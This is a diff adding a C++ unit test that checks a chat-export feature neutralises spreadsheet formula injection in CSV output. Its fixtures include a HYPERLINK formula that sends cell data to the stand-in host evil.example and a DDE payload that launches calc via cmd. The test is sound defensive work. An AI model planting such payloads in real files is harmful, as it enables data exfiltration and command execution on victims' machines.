@@ -6,6 +6,7 @@
 #include <nlohmann/json.hpp>
 
 #include <regex>
+#include <set>
 
 #include "db/messageDbFixture.h"
 #include "endpointFixture.h"
@@ -253,6 +254,56 @@ TEST_F(ExportTest, BadRequestsAreRefusedWithAReason) {
         else
             EXPECT_FALSE(r->body.empty()) << c.body;
         EXPECT_TRUE(r->get_header_value("Content-Disposition").empty()) << c.body;
+    }
+}
+
+// Texts another person wrote (a message, a display name, a chat's title) that a spreadsheet
+// would take for a formula start with an apostrophe in the CSV; the HTML and the text keep them
+// as they are.
+TEST_F(ExportTest, NoCsvCellStartsAFormula) {
+    TestProfileDb cache(home_ / "PlovikChatSearch/cache", "mallory");
+    cache.addConversation(1, "=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")");
+    cache.addChat("+chat", 1, "-x mallory");
+    const char* hostile[] = {
+        "=1+2", "+cmd|' /C calc'!A0", "-2+3", "@SUM(A1:A9)", "\tindented", "\r=1+2", "plain"};
+    int i = 0;
+    for (const char* body : hostile) {
+        TestMessage m;
+        m.guid = std::vector<unsigned char>{0x7c, static_cast<unsigned char>(i)};
+        m.chatname = "+chat";
+        m.convoId = 1;
+        m.timestamp = base_ + i++;
+        m.author = "-x";
+        m.fromDispname = "@Mallory";
+        m.body = body;
+        cache.addMessage(m);
+    }
+    auto r = exportOf({{"skypeId", "mallory"}, {"text", ""}, {"format", "csv"}});
+    ASSERT_TRUE(r);
+    ASSERT_EQ(r->status, 200) << r->body;
+    const auto records = readCsv(r->body);
+    ASSERT_EQ(records.size(), std::size(hostile) + 1);
+    std::set<std::string> texts;
+    for (const auto& record : records) {
+        for (const std::string& cell : record)
+            EXPECT_TRUE(cell.empty() || std::string("=+-@\t\r").find(cell[0]) == std::string::npos)
+                << cell;
+        texts.insert(record[4]);
+    }
+    EXPECT_EQ(records[1][1], "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")");
+    EXPECT_EQ(records[1][2], "'-x");
+    EXPECT_EQ(records[1][3], "'@Mallory");
+    for (const char* kept : {"'=1+2", "'+cmd|' /C calc'!A0", "'-2+3", "'@SUM(A1:A9)", "plain"})
+        EXPECT_EQ(texts.count(kept), 1u) << kept;
+
+    for (const char* format : {"html", "txt"}) {
+        auto other = exportOf({{"skypeId", "mallory"}, {"text", ""}, {"format", format}});
+        ASSERT_TRUE(other && other->status == 200) << format;
+        for (const char* kept : {"=1+2", "+cmd|", "-2+3", "@SUM(A1:A9)", "@Mallory"}) {
+            EXPECT_NE(other->body.find(kept), std::string::npos) << format << " " << kept;
+            EXPECT_EQ(other->body.find(std::string("'") + kept), std::string::npos)
+                << format << " " << kept;
+        }
     }
 }
 
